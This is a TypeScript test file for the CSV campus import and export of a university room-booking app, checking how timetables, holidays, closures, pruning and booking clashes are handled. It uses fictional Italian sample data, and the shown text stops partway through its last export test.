import assert from 'node:assert/strict';
import { execFile, spawn } from 'node:child_process';
import { once } from 'node:events';
import { mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { describe, test, type TestContext } from 'node:test';
import { promisify } from 'node:util';
import type { FastifyInstance } from 'fastify';
import { exportBookings, exportCampus } from '../src/campus/export.js';
import { uidOf } from '../src/domain/booking-feed.js';
import SQLite from 'better-sqlite3';
import { type ImportOptions, importCampus } from '../src/campus/import.js';
import { fiscalCode } from '../src/domain/fiscal-code.js';
import { hashPassword } from '../src/domain/password.js';
import { freshDatabase } from './cluster.js';
import { build, clusterUrl, engine, lessonRequest, login, secondsOf } from './helper.js';

/**
 * The promise resolves with stdout and stderr on exit 0, and rejects on any other exit code with
 * an error that carries code, stdout and stderr. The command tests depend on both shapes.
 */
const run = promisify(execFile);

/**
 * Imports of CAMPUS expect no errors, so these codes must pass the importer's fiscal code check.
 * The test that needs an invalid one keeps the first 15 characters and replaces the last.
 */
const TEACHER_CF = 'FRRGLI78C54L781G';
const OTHER_TEACHER_CF = 'BLLMRC69S02H501U';
const STUDENT_CF = 'CNTMTT03E12L781C';

/** A small campus: one area, two rooms, two teachers, a student and a term of Monday lessons. */
const CAMPUS: Record<string, string> = {
  'zones.csv': 'name\nPolo Nord\n',
  'areas.csv':
    'zone,name,opens,closes,saturday_closes,slot_minutes,longest_booking_minutes,days_ahead\n' +
    'Polo Nord,Palazzo Verde,08:00,20:00,13:00,30,240,120\n',
  'rooms.csv':
    'area,name,capacity,equipment,description\n' +
    'Palazzo Verde,Aula Uno,80,Proiettore | Lavagna,"Primo piano, lato cortile"\n' +
    'Palazzo Verde,Aula Due,40,,\n',
  'people.csv':
    'fiscal_code,email,name,role\n' +
    `${TEACHER_CF},g.ferraresi@uni.example,Giulia Ferraresi,teacher\n` +
    `${OTHER_TEACHER_CF},m.bellandi@uni.example,Marco Bellandi,docente\n` +
    `${STUDENT_CF},m.conti@studenti.uni.example,Matteo Conti,student\n`,
  'managers.csv': `area,fiscal_code\nPalazzo Verde,${OTHER_TEACHER_CF}\n`,
  'courses.csv': 'code,name\nINF,Informatica\n',
  'enrolments.csv': `fiscal_code,course\n${STUDENT_CF},INF\n`,
  'teachings.csv':
    'code,name,type,teacher\n' +
    `4S001,Basi di dati,CORSI,${TEACHER_CF}\n` +
    `4S002,Reti,CORSI,${OTHER_TEACHER_CF}\n`,
  'curricula.csv': 'course,teaching\nINF,4S001\nINF,4S002\n',
  'events.csv':
    'code,teaching,name\n400101,4S001,Basi di dati - Teoria\n400201,4S002,Reti - Teoria\n',
  'closures.csv': 'day,area,reason\n2027-03-15,Palazzo Verde,Manutenzione\n',
  // Semicolons and Italian days, as a spreadsheet in an Italian locale writes them. Easter
  // Monday (29 March 2027) and the closure of 15 March fall on the Monday lessons.
  'timetable.csv':
    'teaching;event;area;room;weekday;start;end;first_day;last_day;type;description\n' +
    '4S001;400101;Palazzo Verde;Aula Uno;lunedì;09:00;11:00;01/03/2027;05/04/2027;L;\n' +
    '4S002;400201;Palazzo Verde;Aula Due;lunedì;09:00;11:00;01/03/2027;05/04/2027;L;Porta il libro, grazie\n',
};

/**
 * Writes the given texts as files of a new temporary folder and returns its path. A null text
 * leaves the file out, so a test can spread CAMPUS and drop one file, which is different from
 * writing an empty one.
 */
function folder(t: TestContext, files: Record<string, string | null>): string {
  const dir = mkdtempSync(path.join(tmpdir(), 'vetrona-campus-'));
  // Registered before the files are written, so the folder is removed even when a write or a later
  // assertion throws.
  t.after(() => rmSync(dir, { recursive: true, force: true }));
  for (const [name, text] of Object.entries(files))
    if (text !== null) writeFileSync(path.join(dir, name), text);
  return dir;
}

/**
 * Builds a server without seed data. The counts, the "stays empty" checks and the literal ids in
 * the export test all need tables that start with no rows.
 */
async function emptyServer(t: TestContext) {
  return build(t, { VETRONA_SEED: '0' });
}

/**
 * The import's clock is pinned to 20 February 2027, 09:00 local time (month 1 is February), nine
 * days before the first lesson of 1 March. Without it the results would depend on the day the
 * tests run. The first argument is not used; extra is spread last, so a test can add dryRun, prune
 * or pending.
 */
const options = (_app: unknown, extra: Partial<ImportOptions> = {}): ImportOptions => ({
  now: new Date(2027, 1, 20, 9),
  ...extra,
});

/**
 * Turns the list of counts into an object keyed by file name, each value in the order added,
 * changed, unchanged, removed. For example [0, 1, 1, 0] means one row changed and one stayed the
 * same; index 3 is the removed count.
 */
const countsOf = (result: Awaited<ReturnType<typeof importCampus>>) =>
  Object.fromEntries(
    result.counts.map((c) => [c.file, [c.added, c.changed, c.unchanged, c.removed]]),
  );

/** The areas the login answer says a person manages. */
async function managedBy(app: FastifyInstance, username: string, password: string) {
  const res = await app.inject({
    method: 'POST',
    url: '/api/login',
    payload: { username, password },
  });
  // The response body is the assertion message, so a refused login shows its reason in the test
  // output.
  assert.equal(res.statusCode, 200, res.body);
  return res.json<{ manages: Array<{ name: string }> }>().manages.map((m) => m.name);
}

/**
 * Reads the manager rows from the tables as "area code" strings. Sorting by user_cf makes the
 * result independent of the order of insertion, which the exact comparisons need.
 */
const managersOf = async (app: FastifyInstance) =>
  (
    await app.db
      .selectFrom('area_managers')
      .innerJoin('areas', 'areas.id', 'area_managers.area_id')
      .select(['areas.name', 'user_cf'])
      .orderBy('user_cf')
      .execute()
  ).map((m) => `${m.name} ${m.user_cf}`);

/**
 * Lists bookings by id, which is the order they were inserted in. Tests lean on that: the first
 * timetable row's dates come before the second's, and a booking made in the app comes before a
 * lesson imported later.
 */
async function bookingsOf(app: FastifyInstance) {
  return app.db
    .selectFrom('bookings')
    .innerJoin('rooms', 'rooms.id', 'bookings.room_id')
    .select([
      'bookings.id',
      'day',
      'start_min',
      'rooms.name as room',
      'attivita_code',
      'pending',
      'bookings.description',
    ])
    .orderBy('bookings.id')
    .execute();
}

describe('campus import', () => {
  test('a folder becomes a campus the routes serve, one booking a week, holidays and closed days skipped', async (t) => {
    const { app } = await emptyServer(t);
    // Local closures and national holidays are taken out while the weekly rows are expanded into
    // dated bookings, so two timetable rows give eight bookings and not twelve.
    const result = await importCampus(app.db, folder(t, CAMPUS), options(app));
    assert.deepEqual(result.errors, []);
    assert.equal(countsOf(result)['rooms.csv']!.join(), '2,0,0,0');
    // Six Mondays from 1 March to 5 April, less Easter Monday, and for Aula Uno's area the closure.
    assert.deepEqual(
      (await bookingsOf(app)).map((b) => `${b.day} ${b.room}`),
      [
        '2027-03-01 Aula Uno',
        '2027-03-08 Aula Uno',
        '2027-03-22 Aula Uno',
        '2027-04-05 Aula Uno',
        '2027-03-01 Aula Due',
        '2027-03-08 Aula Due',
        '2027-03-22 Aula Due',
        '2027-04-05 Aula Due',
      ],
    );
    assert.ok(
      result.notes.includes(
        "timetable.csv:2: 2027-03-29 Aula Uno (Palazzo Verde): closed (Lunedì dell'Angelo), no lesson",
      ),
    );
    assert.ok(
      result.notes.includes(
        'timetable.csv:3: 2027-03-15 Aula Due (Palazzo Verde): closed (Manutenzione), no lesson',
      ),
    );

    // Each request takes its id from the answer before it, zone to area to rooms to room, so this
    // part does not assume which ids the import assigned.
    const [zone] = (await app.inject('/api/zone')).json();
    const [area] = (await app.inject(`/api/zone/${zone.id}/aree`)).json();
    const rooms = (await app.inject(`/api/aree/${area.id}/rooms`)).json();
    const room = (await app.inject(`/api/rooms/${rooms[0].id}`)).json();
    // The equipment cell "Proiettore | Lavagna" must arrive as two trimmed names in their written
    // order, and the quoted description must keep its comma.
    assert.deepEqual(
      {
        zone: room.zone,
        name: room.name,
        capacity: room.capacity,
        description: room.description,
        equipment: room.equipments.map((e: { name: string }) => e.name),
      },
      {
        zone: 'Polo Nord',
        name: 'Aula Uno',
        capacity: 80,
        description: 'Primo piano, lato cortile',
        equipment: ['Proiettore', 'Lavagna'],
      },
    );
    // The date goes in as seconds, and roomId=0 with an area covers that area's rooms: the answer
    // holds one lesson from Aula Uno and one from Aula Due.
    const list = (
      await app.inject(
        `/api/bookings?areaId=${area.id}&roomId=0&date=${secondsOf(2027, 3, 1)}&page=1&perPage=10`,
      )
    ).json();
    // The empty description cell of the first timetable row comes back as an absent field, not as
    // an empty string.
    assert.deepEqual(
      list.bookings.map(
        (b: { docente: { name: string }; evento: { code: string }; description?: string }) => [
          b.docente.name,
          b.evento.code,
          b.description,
        ],
      ),
      [
        ['Giulia Ferraresi', '400101', undefined],
        ['Marco Bellandi', '400201', 'Porta il libro, grazie'],
      ],
    );
    // Imported people have no password here: they log in through the university's directory.
    const denied = await app.inject({
      method: 'POST',
      url: '/api/login',
      payload: { username: 'g.ferraresi@uni.example', password: '' },
    });
    // An empty password must not match an account that has no password set.
    assert.notEqual(denied.statusCode, 200);
  });

  test('importing again changes nothing; a changed row changes only that row and keeps ids', async (t) => {
    const { app } = await emptyServer(t);
    const dir = folder(t, CAMPUS);
    await importCampus(app.db, dir, options(app));
    // Taken between the two imports, with ids included. The later comparisons would miss a delete
    // followed by an insert if they looked at the contents alone.
    const before = await bookingsOf(app);
    const rooms = await app.db.selectFrom('rooms').select(['id', 'name']).orderBy('id').execute();

    const again = await importCampus(app.db, dir, options(app));
    // The unchanged count is left out of the sum, since a repeated import is expected to report
    // its rows there.
    assert.ok(
      again.counts.every((c) => c.added + c.changed + c.removed === 0),
      JSON.stringify(again.counts),
    );
    assert.deepEqual(await bookingsOf(app), before);

    // One cell changes in each of two files: the capacity of Aula Due from 40 to 45, and the
    // description on the second timetable row. The other files stay as they were and must count as
    // unchanged.
    writeFileSync(
      path.join(dir, 'rooms.csv'),
      CAMPUS['rooms.csv']!.replace('Aula Due,40', 'Aula Due,45'),
    );
    writeFileSync(
      path.join(dir, 'timetable.csv'),
      CAMPUS['timetable.csv']!.replace('Porta il libro, grazie', 'Aula cambiata'),
    );
    const changed = countsOf(await importCampus(app.db, dir, options(app)));
    assert.deepEqual(changed['rooms.csv'], [0, 1, 1, 0]);
    assert.deepEqual(changed['people.csv'], [0, 0, 3, 0]);
    // The timetable counts bookings, not lines. The edited row stands for four dates and so gives
    // four changed, while the four dates of the untouched row are unchanged.
    assert.deepEqual(changed['timetable.csv'], [0, 4, 4, 0]);
    const after = await bookingsOf(app);
    assert.deepEqual(
      after.map((b) => b.id),
      before.map((b) => b.id),
      'bookings keep their ids',
    );
    assert.deepEqual(
      after.filter((b) => b.room === 'Aula Due').map((b) => b.description),
      Array(4).fill('Aula cambiata'),
    );
    assert.deepEqual(
      await app.db.selectFrom('rooms').select(['id', 'name']).orderBy('id').execute(),
      rooms,
    );
  });

  test('every error of every file is listed with file and line, and nothing is written', async (t) => {
    const { app } = await emptyServer(t);
    const dir = folder(t, {
      ...CAMPUS,
      'rooms.csv':
        'area;name;capacity;equipment\n' +
        'Palazzo Verde;Aula Uno;trenta;Proiettore, Lavagna\n' +
        'Palazzo Giallo;Aula Tre;10;\n' +
        'Palazzo Verde;Aula Uno;20;\n' +
        'Palazzo Verde;Aula Due;40;\n',
      'people.csv':
        'fiscal_code,email,name,role\n' +
        `${TEACHER_CF},g.ferraresi@uni.example,Giulia Ferraresi,teacher\n` +
        `${OTHER_TEACHER_CF},m.bellandi@uni.example,Marco Bellandi,student\n` +
        `${STUDENT_CF.slice(0, 15)}X,m.conti@uni.example,Matteo Conti,student\n` +
        `RSSMRA80A01H501U,g.ferraresi@uni.example,Mario Rossi,bidello\n`,
      'closures.csv': 'day,motivo\n2027-03-15,Manutenzione\n',
      'timetable.csv':
        'teaching,event,area,room,weekday,start,end,first_day,last_day,type\n' +
        '4S001,400201,Palazzo Verde,Aula Uno,lunedì,07:00,09:00,2027-03-01,2027-03-29,L\n' +
        '4S001,,Palazzo Verde,Aula Uno,domenica,9:00,8:00,2027-03-01,2027-02-28,X\n',
    });
    const result = await importCampus(app.db, dir, options(app));
    assert.equal(result.ok, false);
    assert.deepEqual(
      result.errors.sort(),
      [
        'closures.csv:1: missing column "reason"',
        'closures.csv:1: unknown column "motivo" (the columns are day, reason, area, room, last_day, start, end)',
        // The student's row is refused, so their enrolment names nobody.
        `enrolments.csv:2: fiscal_code ${STUDENT_CF} is not in people.csv`,
        'people.csv:5: role "bidello" is not one of teacher, docente, student, studente',
        `people.csv:4: fiscal_code "${STUDENT_CF.slice(0, 15)}X" is not a valid fiscal code`,
        `people.csv:5: email g.ferraresi@uni.example is already the address of ${TEACHER_CF} on line 2`,
        'rooms.csv:2: capacity "trenta" is not a whole number',
        'rooms.csv:3: area "Palazzo Giallo" is not in areas.csv',
        'rooms.csv:4: room "Aula Uno" of "Palazzo Verde" is already on line 2',
        `teachings.csv:3: teacher ${OTHER_TEACHER_CF} is not a teacher in people.csv`,
        'timetable.csv:2: event "400201" is not an event of teaching "4S001"',
        "timetable.csv:2: 07:00-09:00 on 2027-03-01: L'area è aperta dalle 08:00 alle 20:00.",
        'timetable.csv:3: end is not after start',
        'timetable.csv:3: last_day is before first_day',
        'timetable.csv:3: no such weekday between 2027-03-01 and 2027-02-28',
        'timetable.csv:3: type "X" is not one of l, b, eo, es, s, a',
      ].sort(),
    );
    for (const table of ['zones', 'users', 'rooms', 'bookings'] as const) {
      assert.equal(
        (await app.db.selectFrom(table).selectAll().execute()).length,
        0,
        `${table} stays empty`,
      );
    }
  });

  test('the managers file refuses unknown areas and people and repeated rows, each by line', async (t) => {
    const cases: Array<[string, string, Record<string, string | null>, string[]]> = [
      [
        'an area missing from areas.csv',
        'Palazzo Giallo,' + TEACHER_CF,
        {},
        ['managers.csv:3: area "Palazzo Giallo" is not in areas.csv'],
      ],
      [
        'a person missing from people.csv',
        'Palazzo Verde,RSSMRA80A01H501U',
        {},
        ['managers.csv:3: fiscal_code RSSMRA80A01H501U is not in people.csv'],
      ],
      [
        'a repeated row, whatever the case of its fiscal code',
        'Palazzo Verde,' + OTHER_TEACHER_CF.toLowerCase(),
        {},
        [`managers.csv:3: ${OTHER_TEACHER_CF} managing "Palazzo Verde" is already on line 2`],
      ],
      [
        'a person whose row of people.csv is refused',
        'Palazzo Verde,' + STUDENT_CF,
        {
          'people.csv': CAMPUS['people.csv']!.replace(',student\n', ',bidello\n'),
          'enrolments.csv': null,
        },
        [
          'people.csv:4: role "bidello" is not one of teacher, docente, student, studente',
          `managers.csv:3: fiscal_code ${STUDENT_CF} is not in people.csv`,
        ],
      ],
    ];
    // One server serves all the cases. That works because each import is refused and leaves the
    // database empty for the next, which the last assertion of the loop confirms.
    const { app } = await emptyServer(t);
    for (const [what, row, extra, errors] of cases) {
      const dir = folder(t, {
        ...CAMPUS,
        ...extra,
        'managers.csv': `${CAMPUS['managers.csv']}${row}\n`,
      });
      const result = await importCampus(app.db, dir, options(app));
      assert.deepEqual(result.errors.sort(), errors.sort(), what);
      assert.deepEqual(await managersOf(app), [], `${what}: nothing is written`);
    }
  });

  test('managers: a dry run counts, importing again keeps them, --prune removes those gone from the file', async (t) => {
    const { app } = await emptyServer(t);
    const dir = folder(t, CAMPUS);
    const dry = await importCampus(app.db, dir, options(app, { dryRun: true }));
    // The dry run reports the one manager it would add, although the table is still empty
    // afterwards.
    assert.deepEqual(countsOf(dry)['managers.csv'], [1, 0, 0, 0]);
    assert.deepEqual(await managersOf(app), []);

    await importCampus(app.db, dir, options(app));
    assert.deepEqual(
      countsOf(await importCampus(app.db, dir, options(app)))['managers.csv'],
      [0, 0, 1, 0],
    );
    // The file now names another manager: the one it no longer names stays until --prune.
    writeFileSync(
      path.join(dir, 'managers.csv'),
      `area,fiscal_code\nPalazzo Verde,${TEACHER_CF}\n`,
    );
    const kept = await importCampus(app.db, dir, options(app));
    // The new manager counts as added, and the one missing from the file appears in none of the
    // four numbers, because without prune it is neither touched nor compared.
    assert.deepEqual(countsOf(kept)['managers.csv'], [1, 0, 0, 0]);
    assert.equal((await managersOf(app)).length, 2, 'without --prune the other stays');

    const pruned = await importCampus(app.db, dir, options(app, { prune: true }));
    // The manager added by the previous import is now unchanged, and the one no longer in the file
    // is the single removal.
    assert.deepEqual(countsOf(pruned)['managers.csv'], [0, 0, 1, 1]);
    assert.deepEqual(await managersOf(app), [`Palazzo Verde ${TEACHER_CF}`]);

    // Pruning people without the managers file keeps a person who still manages an area.
    const people = folder(t, {
      'people.csv': CAMPUS['people.csv']!.split('\n')
        .filter((l) => !l.startsWith(TEACHER_CF))
        .join('\n'),
    });
    // This folder holds people.csv alone, without the row of the teacher who now manages the area.
    // Pruning looks at that file's people but leaves area_managers as it is, so the teacher is
    // still held by that row and the note has to name it among the reasons.
    const withoutFile = await importCampus(app.db, people, options(app, { prune: true }));
    assert.ok(
      withoutFile.notes.some(
        (n) => n.startsWith(`people.csv: ${TEACHER_CF} kept:`) && n.includes('1 managed areas'),
      ),
      withoutFile.notes.join('\n'),
    );
    assert.deepEqual(await managersOf(app), [`Palazzo Verde ${TEACHER_CF}`]);
  });

  test('a lesson clashing with a booking is listed by date and room, left out, or saved waiting with --pending', async (t) => {
    const { app, clock } = await emptyServer(t);
    // The server has its own clock, separate from the now given to the import. Setting both to the
    // same instant puts 8 March sixteen days ahead for the booking route too, within the area's
    // 120 days_ahead.
    clock.current = new Date(2027, 1, 20, 9);
    // The timetable is left out at first so that Aula Uno is still free on 8 March when the
    // teacher books it through the app.
    const campus = { ...CAMPUS, 'timetable.csv': null };
    await importCampus(app.db, folder(t, campus), options(app));
    // A teacher already booked Aula Uno on 8 March, 10:00 to 12:00, in the app.
    await app.db
      .updateTable('users')
      .set({ password_hash: await hashPassword('segreta-1') })
      .execute();
    // The update above has no where clause, so all imported people share this password. They have
    // none after an import and could not log in otherwise.
    const teacher = await login(app, 'm.bellandi@uni.example', 'segreta-1');
    const room = await app.db
      .selectFrom('rooms')
      .select(['id', 'area_id'])
      .where('name', '=', 'Aula Uno')
      .executeTakeFirstOrThrow();
    const booked = await app.inject({
      method: 'POST',
      url: '/api/bookings',
      headers: { cookie: teacher.cookie },
      payload: lessonRequest(teacher.cf, room, { attivita: '4S002', evento: '400201', day: 8 }),
    });
    assert.equal(booked.statusCode, 201, booked.body);

    const dir = folder(t, CAMPUS);
    // The lesson of 09:00-11:00 overlaps the app's booking of 10:00-12:00 by an hour. The same
    // teacher also has a lesson in Aula Due at 09:00 that day, yet a single clash is expected:
    // clashes are judged by room, not by teacher.
    const left = await importCampus(app.db, dir, options(app));
    assert.deepEqual(
      left.notes.filter((n) => n.includes('clashes')),
      [
        `timetable.csv:2: 2027-03-08 09:00-11:00 Aula Uno (Palazzo Verde): clashes with booking ${booked.json().id} (4S002), not saved`,
      ],
    );
    assert.equal(
      (await bookingsOf(app)).filter((b) => b.day === '2027-03-08' && b.room === 'Aula Uno').length,
      1,
    );

    // Running the same folder again with pending picks up the lesson that was left out, since it
    // never became a booking that could count as unchanged.
    const waiting = await importCampus(app.db, dir, options(app, { pending: true }));
    assert.match(
      waiting.notes.find((n) => n.includes('clashes'))!,
      /saved waiting for approval$/,
    );
    const twins = (await bookingsOf(app)).filter(
      (b) => b.day === '2027-03-08' && b.room === 'Aula Uno',
    );
    // Sorted by id, the app's booking comes first and keeps pending 0. The imported lesson stands
    // beside it with pending 1, so the earlier booking is not displaced.
    assert.deepEqual(
      twins.map((b) => [b.attivita_code, b.pending]),
      [
        ['4S002', 0],
        ['4S001', 1],
      ],
    );
  });

  test('a dry run writes nothing; --prune removes what nothing holds and names what holds the rest', async (t) => {
    const { app } = await emptyServer(t);
    const dir = folder(t, CAMPUS);
    const dry = await importCampus(app.db, dir, options(app, { dryRun: true }));
    // The dry run expands the timetable in full, two rows of four dates, even though the rooms and
    // teachings they refer to are not in the database yet.
    assert.deepEqual(countsOf(dry)['timetable.csv'], [8, 0, 0, 0]);
    assert.equal(dry.written, false);
    assert.equal((await app.db.selectFrom('zones').selectAll().execute()).length, 0);

    await importCampus(app.db, dir, options(app));
    // From here the files describe a smaller campus: Aula Due, teaching 4S002 and event 400201 are
    // gone, and the timetable lacks the event and description columns. curricula.csv still lists
    // 4S002, which is why a curriculum appears among the things holding that teaching.
    writeFileSync(path.join(dir, 'rooms.csv'), 'area,name,capacity\nPalazzo Verde,Aula Uno,80\n');
    writeFileSync(
      path.join(dir, 'timetable.csv'),
      'area,room,weekday,start,end,first_day,last_day,type,teaching\nPalazzo Verde,Aula Uno,lunedì,09:00,11:00,2027-03-01,2027-04-05,L,4S001\n',
    );
    writeFileSync(
      path.join(dir, 'teachings.csv'),
      `code,name,type,teacher\n4S001,Basi di dati,CORSI,${TEACHER_CF}\n`,
    );
    writeFileSync(
      path.join(dir, 'events.csv'),
      'code,teaching,name\n400101,4S001,Basi di dati - Teoria\n',
    );
    // Pruning the timetable reaches bookings of teachings the file still lists. A teaching that
    // has vanished from it keeps its bookings, and those in turn hold the room, the event and the
    // teaching.
    const pruned = await importCampus(app.db, dir, options(app, { prune: true }));
    // Aula Due's lessons were of 4S002, which the timetable no longer lists: they stay, and so
    // do the room, the teaching and its event that they refer to.
    assert.deepEqual(pruned.notes.filter((n) => n.includes('kept')).sort(), [
      'events.csv: event 400201 kept: held by 4 bookings',
      'rooms.csv: room "Aula Due" of "Palazzo Verde" kept: held by 4 bookings',
      'teachings.csv: teaching 4S002 kept: held by 4 bookings, 1 events, 1 curricula',
    ]);
    // The lessons of 4S001 the timetable no longer produces (the event column went) are changed, not removed.
    assert.deepEqual(countsOf(pruned)['timetable.csv'], [0, 4, 0, 0]);
    // Removes what held the rest: the curriculum row through its file, and the four bookings
    // directly in the table, since the import would not take them.
    writeFileSync(path.join(dir, 'curricula.csv'), 'course,teaching\nINF,4S001\n');
    await app.db.deleteFrom('bookings').where('attivita_code', '=', '4S002').execute();
    const second = countsOf(await importCampus(app.db, dir, options(app, { prune: true })));
    // The teaching was also held by its event and its curriculum row. All of them go in a single
    // run, so the rows that depend on a teaching have to be removed before the teaching itself is
    // judged.
    assert.deepEqual(
      [
        second['rooms.csv']![3],
        second['teachings.csv']![3],
        second['events.csv']![3],
        second['curricula.csv']![3],
      ],
      [1, 1, 1, 1],
    );
    assert.deepEqual(
      (await app.db.selectFrom('rooms').select('name').execute()).map((r) => r.name),
      ['Aula Uno'],
    );

    // The lesson moves to Tuesdays: its Monday bookings go, a booking of another teaching stays.
    await app.db
      .insertInto('bookings')
      .values({
        ...(await app.db.selectFrom('bookings').selectAll().executeTakeFirstOrThrow()),
        id: undefined,
        attivita_code: null,
        evento_code: null,
        start_min: 1020,
        end_min: 1080,
      })
      .execute();
    // The booking just inserted copies an existing row with id undefined, so the database assigns
    // a new id. It has no teaching and runs from 17:00 to 18:00 (minutes 1020 to 1080), in the
    // same room as the lessons, to show that pruning goes by teaching and not by room.
    writeFileSync(
      path.join(dir, 'timetable.csv'),
      'area,room,weekday,start,end,first_day,last_day,type,teaching\nPalazzo Verde,Aula Uno,martedì,09:00,11:00,2027-03-01,2027-04-05,L,4S001\n',
    );
    const moved = countsOf(await importCampus(app.db, dir, options(app, { prune: true })));
    // Tuesdays from 1 March to 5 April are 2, 9, 16, 23 and 30 March. Neither the closure nor
    // Easter Monday falls on one, so five bookings are added and the four Monday ones removed.
    assert.deepEqual(moved['timetable.csv'], [5, 0, 0, 4]);
    assert.deepEqual(
      (await bookingsOf(app)).map((b) => `${b.day} ${b.attivita_code}`),
      ['2027-03-01 null', ...['02', '09', '16', '23', '30'].map((d) => `2027-03-${d} 4S001`)],
    );
  });

  test('--prune that takes a date of a repeating booking numbers the series again', async (t) => {
    const { app } = await emptyServer(t);
    const dir = folder(t, CAMPUS);
    await importCampus(app.db, dir, options(app));
    // The teacher made the term's lessons one series in the app.
    const lessons = await app.db
      .selectFrom('bookings')
      .select(['id', 'day'])
      .where('attivita_code', '=', '4S001')
      .orderBy('day')
      .execute();
    // The dates are 1, 8 and 22 March and 5 April. The numbering below and the expected 1/3 to 3/3
    // rest on there being four.
    assert.equal(lessons.length, 4);
    const series = await app.db
      .insertInto('booking_series')
      .values({ docente_cf: TEACHER_CF, weekdays: '1', start_min: 540, created_at: 0 })
      .returning('id')
      .executeTakeFirstOrThrow();
    // Positions start at 1 and follow the order by day, so before pruning the lessons read 1/4 to
    // 4/4.
    for (const [i, lesson] of lessons.entries()) {
      await app.db
        .updateTable('bookings')
        .set({
          series_id: series.id,
          series_day: lesson.day,
          series_position: i + 1,
          series_total: lessons.length,
        })
        .where('id', '=', lesson.id)
        .execute();
    }
    // The last day moves from 5 April to 22 March, which drops one lesson. The text replaced ends
    // right after "L;", so it matches the first row alone; the second has a description there and
    // keeps its dates.
    writeFileSync(
      path.join(dir, 'timetable.csv'),
      CAMPUS['timetable.csv']!.replace('01/03/2027;05/04/2027;L;\n', '01/03/2027;22/03/2027;L;\n'),
    );
    const pruned = countsOf(await importCampus(app.db, dir, options(app, { prune: true })));
    assert.equal(pruned['timetable.csv']![3], 1);
    const left = await app.db
      .selectFrom('bookings')
      .select(['day', 'series_position', 'series_total'])
      .where('series_id', '=', series.id)
      .orderBy('day')
      .execute();
    // Both the positions and the total must follow the removal. Otherwise the remaining lessons
    // would still say they are part of four.
    assert.deepEqual(
      left.map((b) => `${b.day} ${b.series_position}/${b.series_total}`),
      ['2027-03-01 1/3', '2027-03-08 2/3', '2027-03-22 3/3'],
    );
  });
});

describe('closures in the campus files', () => {
  test('rooms, spans and hours close what they name; the export writes them as it read them', async (t) => {
    const { app } = await emptyServer(t);
    const closures =
      'day,area,room,last_day,start,end,reason\n' +
      // The old form still closes the whole area for the day.
      '2027-03-01,Palazzo Verde,,,,,Disinfestazione\n' +
      // One room, two Mondays, from 10:00: Aula Uno's lessons, which start at 9, meet it.
      '08/03/2027,Palazzo Verde,Aula Uno,15/03/2027,10:00,12:00,Guasto al proiettore\n' +
      // Hours after the lessons close nothing they hold.
      '2027-03-22,Palazzo Verde,,,14:00,16:00,Assemblea\n';
    const result = await importCampus(
      app.db,
      folder(t, { ...CAMPUS, 'closures.csv': closures }),
      options(app),
    );
    assert.deepEqual(result.errors, []);
    assert.deepEqual(
      (await bookingsOf(app)).map((b) => `${b.day} ${b.room}`),
      [
        '2027-03-22 Aula Uno',
        '2027-04-05 Aula Uno',
        '2027-03-08 Aula Due',
        '2027-03-15 Aula Due',
        '2027-03-22 Aula Due',
        '2027-04-05 Aula Due',
      ],
    );
    const out = mkdtempSync(path.join(tmpdir(), 'vetrona-export-'));
    t.after(() => rmSync(out, { recursive: true, force: true }));
    await exportCampus(app.db, out);
    const written = readFileSync(path.join(out, 'closures.csv'), 'utf8');
    assert.equal(
      written.replace(/^\uFEFF/, '').replace(/\r\n/g, '\n'),
      'day,reason,area,room,last_day,start,end\n' +
        '2027-03-01,Disinfestazione,Palazzo Verde,,,,\n' +
        '2027-03-08,Guasto al proiettore,Palazzo Verde,Aula Uno,2027-03-15,10:00,12:00\n' +
        '2027-03-22,Assemblea,Palazzo Verde,,,14:00,16:00\n',
    );
    // Imported again, the same rows are the same closures, nothing added or changed.
    const again = await importCampus(app.db, out, options(app));
    assert.deepEqual(countsOf(again)['closures.csv'], [0, 0, 3, 0]);
  });

  test('a bad closure row is refused by line; a closure made in the app outlives --prune', async (t) => {
    const { app } = await emptyServer(t);
    const bad =
      'day,area,room,last_day,start,end,reason\n' +
      '2027-03-08,,Aula Uno,,,,Senza area\n' +
      '2027-03-08,Palazzo Verde,Aula Nove,,,,Aula ignota\n' +
      '2027-03-08,Palazzo Verde,,2027-03-01,,,Al contrario\n' +
      '2027-03-09,Palazzo Verde,,,10:00,,Senza fine\n' +
      '2027-03-10,Palazzo Verde,,,12:00,10:00,Ore al contrario\n';
    const refused = await importCampus(
      app.db,
      folder(t, { ...CAMPUS, 'closures.csv': bad }),
      options(app),
    );
    assert.deepEqual(
      refused.errors.filter((e) => e.startsWith('closures.csv')),
      [
        'closures.csv:2: room is given without its area',
        'closures.csv:4: last_day is before day',
        'closures.csv:5: start and end go together (neither: all day)',
        'closures.csv:6: end is not after start',
        'closures.csv:3: room "Aula Nove" is not a room of "Palazzo Verde" in rooms.csv',
      ],
    );
    assert.deepEqual(await app.db.selectFrom('closures').selectAll().execute(), []);

    await importCampus(app.db, folder(t, CAMPUS), options(app));
    const area = await app.db.selectFrom('areas').select('id').executeTakeFirstOrThrow();
    await app.db
      .insertInto('closures')
      .values({
        day: '2027-03-29',
        last_day: '2027-03-30',
        area_id: area.id,
        reason: 'Sciopero',
        created_by: TEACHER_CF,
        created_at: 0,
      })
      .execute();
    const pruned = await importCampus(
      app.db,
      folder(t, { ...CAMPUS, 'closures.csv': 'day,area,reason\n' }),
      options(app, { prune: true }),
    );
    assert.deepEqual(countsOf(pruned)['closures.csv'], [0, 0, 0, 1]);
    assert.deepEqual(
      (await app.db.selectFrom('closures').select('reason').execute()).map((c) => c.reason),
      ['Sciopero'],
    );
  });
});

describe('campus export', () => {
  test('an export imported into an empty database gives the same answers on the routes', async (t) => {
    const source = await emptyServer(t);
    await importCampus(source.app.db, folder(t, CAMPUS), options(source.app));
    const room = await source.app.db
      .selectFrom('rooms')
      .select(['id', 'area_id'])
      .where('name', '=', 'Aula Due')
      .executeTakeFirstOrThrow();
    await source.app.db
      .updateTable('users')
      .set({ password_hash: await hashPassword('segreta-1') })
      .execute();
    const teacher = await login(source.app, 'g.ferraresi@uni.example', 'segreta-1');
    // A booking of the app beside the timetable's, and one waiting for approval.
    for (const forceSave of [false, true]) {
      // Both requests ask for Aula Due on 22 March from 11:00 to 12:00 (minutes 660 to 720). The
      // first fits, because the timetable's lesson ends at 11:00. The second overlaps the first
      // and is accepted with forceSave, which leaves it pending.
      const res = await source.app.inject({
        method: 'POST',
        url: '/api/bookings',
        headers: { cookie: teacher.cookie },
        payload: lessonRequest(teacher.cf, room, {
          day: 22,
          startSlot: 660,
          endSlot: 720,
          forceSave,
          type: 'S',
          description: 'Ricevimento',
        }),
      });
